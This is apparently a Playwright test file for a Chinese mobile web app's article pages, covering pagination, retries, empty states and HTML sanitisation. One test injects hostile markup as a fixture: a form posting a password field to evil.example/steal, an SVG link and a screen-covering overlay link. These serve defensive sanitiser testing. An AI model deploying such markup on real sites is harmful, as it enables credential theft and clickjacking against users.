import { test, expect, pageView, reachBottom } from './fixtures'

const LIST = '/wap/article/get_unifiend_list'
const ROUTE = 'pages/article/news_list'

test.describe('articles', () => {
  test('a category of 15 asks for page 2 at the bottom, then shows "没有更多了~"', async ({
    page,
    backend,
  }) => {
    await page.goto(`/#/${ROUTE}`)
    const list = pageView(page, ROUTE)
    await expect(list.getByRole('tab')).toHaveText(['行业资讯', '平台公告', '活动预告'])
    await expect(list.getByRole('tab', { name: '行业资讯' })).toHaveAttribute('aria-selected', 'true')
    await expect(list.locator('.row')).toHaveCount(15)
    await expect(list.getByText('没有更多了~')).toHaveCount(0)

    await reachBottom(page, ROUTE)
    await expect(list.getByText('没有更多了~')).toBeVisible()
    await expect(list.locator('.row')).toHaveCount(15)
    const sent = await backend.requests(LIST)
    expect(sent.map((r) => r.query)).toEqual([
      { page: '1', limit: '15', cid: '1' },
      { page: '2', limit: '15', cid: '1' },
    ])
  })

  test('a failed page is asked for again at the next bottom, not skipped', async ({ page, backend }) => {
    await page.goto(`/#/${ROUTE}`)
    const list = pageView(page, ROUTE)
    await expect(list.locator('.row')).toHaveCount(15)
    await backend.refuse(LIST, '服务繁忙')
    await reachBottom(page, ROUTE)
    await expect.poll(async () => (await backend.requests(LIST)).length).toBe(2)
    // Once the failure has come back, the next bottom asks again.
    await expect
      .poll(async () => {
        await reachBottom(page, ROUTE)
        return (await backend.requests(LIST)).length
      })
      .toBe(3)
    await expect(list.getByText('没有更多了~')).toBeVisible()
    expect((await backend.requests(LIST)).map((r) => r.query.page)).toEqual(['1', '2', '2'])
  })

  test('a short category ends under its rows; an empty one shows the no-data picture', async ({ page }) => {
    await page.goto(`/#/${ROUTE}`)
    const list = pageView(page, ROUTE)
    await expect(list.locator('.row')).toHaveCount(15)
    await list.getByRole('tab', { name: '平台公告' }).click()
    await expect(list.locator('.row')).toHaveCount(4)
    await expect(list.getByText('没有更多了~')).toBeVisible()
    await expect(list.locator('.row', { hasText: '关于课程有效期的说明' }).locator('.visit')).toHaveText('0')

    await list.getByRole('tab', { name: '活动预告' }).click()
    await expect(list.locator('.empty-list img')).toHaveAttribute(
      'src',
      /\/wap\/first\/qbtr\/images\/no_data_available\.png$/,
    )
    await expect(list.locator('.row')).toHaveCount(0)
    await expect(list.getByText('没有更多了~')).toHaveCount(0)
  })

  test('an article shows its facts and its sanitised body', async ({ page }) => {
    await page.goto(`/#/${ROUTE}`)
    await pageView(page, ROUTE).locator('.row', { hasText: '平台上线直播回放功能，错过也能补课' }).click()
    await expect(page).toHaveURL(/#\/pages\/article\/news_detail\?id=2$/)
    const article = pageView(page, 'pages/article/news_detail')
    await expect(article.locator('.nav-bar .title')).toHaveText('资讯详情')
    await expect(article.locator('h2')).toHaveText('平台上线直播回放功能，错过也能补课')
    await expect(article.getByText('2025-02-02 09:30')).toBeVisible()
    await expect(article.locator('.rich-text strong')).toHaveText('平台上线直播回放功能，错过也能补课')
    await expect(article.locator('.rich-text img')).toBeVisible()
    await expect(article.locator('.rich-text [onload], .rich-text script')).toHaveCount(0)
    expect(
      await page.evaluate(() => (window as unknown as { __articleScript?: number }).__articleScript),
    ).toBeUndefined()
  })
})

test.describe('hostile article markup', () => {
  test('links, a form and a screen-wide overlay leave the app where it is', async ({
    page,
    context,
    backend,
  }) => {
    await context.route('https://evil.example/**', (route) => route.fulfill({ body: 'elsewhere' }))
    const hostile =
      '<p>正文</p>' +
      '<svg width="300" height="40"><a href="https://evil.example/svg"><rect width="300" height="40"/></a></svg>' +
      '<img src="/sample/discovery/article-1.svg" usemap="#m" width="300" height="60">' +
      '<map name="m"><area shape="rect" coords="0,0,300,60" href="/pages/nothing/here"></map>' +
      '<form action="https://evil.example/steal" method="post"><input name="pwd" value="123">' +
      '<button>提交</button></form>' +
      '<a href="https://evil.example/cover" style="position:fixed;inset:0;z-index:2147483647;display:block">　</a>'
    await page.goto(`/#/${ROUTE}`)
    const detailReply = {
      code: 200,
      msg: 'ok',
      data: { id: 1, title: '资讯', label: [], add_time: '', content: hostile },
    }
    await backend.force('/wap/article/articleDetails', detailReply)
    await pageView(page, ROUTE).locator('.row').first().click()
    const article = pageView(page, 'pages/article/news_detail')
    await expect(article.locator('.rich-text p').first()).toHaveText('正文')
    await expect(article.locator('.rich-text form, .rich-text input, .rich-text button')).toHaveCount(0)

    const { width, height } = page.viewportSize()!
    for (let y = 120; y < height; y += 120)
      for (let x = 30; x < width; x += 110) {
        await page.mouse.click(x, y)
        await expect(page).toHaveURL(/#\/pages\/article\/news_detail\?id=1$/)
      }
    for (const popup of context.pages().slice(1)) expect(popup.url()).toMatch(/^https:\/\/evil\.example\//)
    // Nothing covers the title bar: its back arrow goes back in the app.
    const back = (await article.getByRole('button', { name: '返回' }).boundingBox())!
    await page.mouse.click(back.x + back.width / 2, back.y + back.height / 2)
    await expect(page).toHaveURL(new RegExp(`#/${ROUTE}$`))
    await expect(pageView(page, ROUTE).locator('.row').first()).toBeVisible()
  })

  test('a link to a page of the app opens it in the app', async ({ page }) => {
    let popups = 0
    page.on('popup', () => popups++)
    await page.goto('/#/pages/article/news_detail?id=101')
    await pageView(page, 'pages/article/news_detail').getByRole('link', { name: '返回首页' }).click()
    await expect(page).toHaveURL(/#\/pages\/index\/index$/)
    await expect(pageView(page, 'pages/index/index')).toBeVisible()
    expect(popups).toBe(0)
  })
})
